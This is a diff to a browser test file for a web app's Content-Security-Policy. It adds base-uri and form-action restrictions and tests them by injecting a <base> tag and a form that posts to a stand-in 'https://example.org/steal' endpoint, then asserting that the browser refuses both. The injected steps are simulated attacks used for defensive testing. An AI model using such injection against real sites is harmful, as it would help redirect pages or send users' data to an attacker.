@@ -39,13 +39,13 @@ test('a malformed deployment setting is reported once on the console and the app
   expect(seen.console.map((text) => text.split(' ')[0])).toEqual(['BannerAdUnitIds', 'PushSenderNumber']);
 });
 
-test('the app comes with its Content-Security-Policy, which refuses an inline script, and its stylesheet needs no inline handler', async ({ page, policyViolations }) => {
+test('the app comes with its Content-Security-Policy, which refuses an inline script, a slipped-in <base> and a form, and its stylesheet needs no inline handler', async ({ page, policyViolations }) => {
   const response = await page.goto('/');
   const server = new URL(serverUrl).origin;
   expect(response?.headers()).toMatchObject({
     'content-security-policy':
       `default-src 'self'; script-src 'self'; style-src 'self' 'unsafe-inline'; connect-src 'self' ${server} blob: data:; ` +
-      `img-src 'self' ${server} blob: data:; media-src 'self' ${server} blob:; object-src 'none'; frame-ancestors 'none'`,
+      `img-src 'self' ${server} blob: data:; media-src 'self' ${server} blob:; object-src 'none'; base-uri 'none'; form-action 'none'; frame-ancestors 'none'`,
     'x-content-type-options': 'nosniff',
     'referrer-policy': 'no-referrer',
   });
@@ -60,7 +60,25 @@ test('the app comes with its Content-Security-Policy, which refuses an inline sc
   });
   expect(ran).toBe('refused');
   await expect.poll(() => policyViolations.length).toBe(1);
-  // The refusal above was this test's own doing.
+  // A slipped-in <base> moves no relative address, and a form sends nothing anywhere.
+  const baseUri = await page.evaluate(() => {
+    const base = document.createElement('base');
+    base.href = 'https://example.org/';
+    document.head.prepend(base);
+    return document.baseURI;
+  });
+  expect(new URL(baseUri).origin).toBe(new URL(page.url()).origin);
+  await page.evaluate(() => {
+    const form = document.createElement('form');
+    form.method = 'post';
+    form.action = 'https://example.org/steal';
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(() => policyViolations.some((text) => text.includes("form-action 'none'"))).toBe(true);
+  expect(policyViolations.some((text) => text.includes("base-uri 'none'"))).toBe(true);
+  expect(page.url()).toBe(response?.url());
+  // The refusals above were this test's own doing.
   policyViolations.length = 0;
 });
 
